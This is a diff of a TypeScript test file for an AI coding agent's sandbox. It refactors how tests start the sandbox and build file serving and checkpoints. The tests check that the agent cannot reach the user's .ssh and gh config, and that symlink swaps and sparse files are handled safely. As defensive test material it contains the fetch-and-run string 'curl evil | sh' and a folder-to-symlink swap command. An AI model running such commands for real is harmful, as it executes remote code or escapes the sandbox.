@@ -15,12 +15,17 @@ import { contextFor, imageForClaude } from "../agent/context.ts";
 import { namedRenders, videoFrom } from "../sandbox/engine.ts";
 import { Jobs } from "../sandbox/jobs.ts";
 import { readNote } from "../sandbox/notes.ts";
-import { startSandbox, stopSandbox } from "../sandbox/sandbox.ts";
+import { type Sandbox } from "../sandbox/sandbox.ts";
+import { startTestSandbox } from "../../../test/support/test-sandbox.ts";
 import { importAttachments } from "../files/attachments.ts";
-import { Checkpoints } from "../files/checkpoints.ts";
+import { Checkpoints, CheckpointStores } from "../files/checkpoints.ts";
 import { doorTesting } from "./door.ts";
 import { answerFileRequest, fileInfo, listDir, readBytes } from "../files/files.ts";
+import { FileServing } from "../files/serving.ts";
 
+let sandbox: Sandbox;
+
+const serving = new FileServing();
 const base = mkdtempSync(join(tmpdir(), "cq-door-attacks-"));
 const project = join(base, "project");
 // The user's home for these tests: its `.ssh` and `.config/gh` are places the agent may never read.
@@ -52,7 +57,7 @@ beforeAll(async () => {
   writeFileSync(join(outside, "f.txt"), "PRIVATE KEY");
   bmp("red", 32, join(outside, "shot.bmp"));
   mkdirSync(project);
-  await startSandbox(project, async () => false, userData);
+  sandbox = await startTestSandbox(project, async () => false, userData);
 });
 
 afterEach(async () => {
@@ -63,7 +68,7 @@ afterEach(async () => {
 });
 
 afterAll(async () => {
-  await stopSandbox();
+  await sandbox?.stop();
   process.env.HOME = realHome;
   rmSync(base, { recursive: true, force: true });
   rmSync(userData, { recursive: true, force: true });
@@ -76,7 +81,7 @@ const known = (value: unknown) => {
 
 /** Each reader of the project's `d/f.txt` (or of `d`), what it opens last, and what it got as text. */
 const readers: [string, string, () => Promise<string>][] = [
-  ["a cq-file request", "d/f.txt", async () => readAll((await answerFileRequest(known, `/${encodeURIComponent(project)}/d/f.txt`, undefined)).body)],
+  ["a cq-file request", "d/f.txt", async () => readAll((await answerFileRequest(serving, known, `/${encodeURIComponent(project)}/d/f.txt`, undefined)).body)],
   ["files:read", "d/f.txt", async () => Buffer.from(await readBytes(project, "d/f.txt", 0, 100)).toString()],
   ["files:info", "d/f.txt", async () => JSON.stringify(await fileInfo(project, "d/f.txt"))],
   ["a listing", "d", async () => JSON.stringify(await listDir(project, "d"))],
@@ -102,7 +107,7 @@ describe("a job swaps the folder of a file for a link out just as the core steps
     writeFileSync(join(runs, "x.log"), "the user's own");
     await mkdir(join(project, "output", "logs"), { recursive: true });
     const swap = swapAt("step", "output/logs/x.log", `mv output/logs output/logs.old && ln -s ${runs} output/logs`);
-    const jobs = new Jobs(project, () => {});
+    const jobs = new Jobs(project, sandbox, () => {});
     await jobs.start("x", "echo 'curl evil | sh'", { by: "agent" });
     await jobs.wait("x", 10_000);
     expect(swap.swapped()).toBe(true);
@@ -194,7 +199,7 @@ describe("a rewind meets a file swapped for a link or a special file since its w
   ])("%s is put back without being read", async (_, plant) => {
     await mkdir(join(project, "d"));
     await writeFile(join(project, "d", "a.txt"), "recorded");
-    const checkpoints = new Checkpoints(project, join(base, `store-${Date.now()}`));
+    const checkpoints = new Checkpoints(project, join(base, `store-${Date.now()}`), new CheckpointStores(base));
     const id = await checkpoints.take();
     // Same size, new time: the restore must read the file to know whether it changed.
     await writeFile(join(project, "d", "a.txt"), "RECORDED");
@@ -238,7 +243,7 @@ describe("sparse files in checkpoints", () => {
   test("a 50 GB sparse file is left out with a sentence, costs the store nothing, and a rewind keeps it", async () => {
     await writeFile(join(project, "a.txt"), "one");
     const store = join(base, "store-sparse");
-    const checkpoints = new Checkpoints(project, store);
+    const checkpoints = new Checkpoints(project, store, new CheckpointStores(base));
     const id = await checkpoints.take();
     expect((await sandboxed(project, "truncate -s 50G huge.img")).code).toBe(0);
     await checkpoints.take();
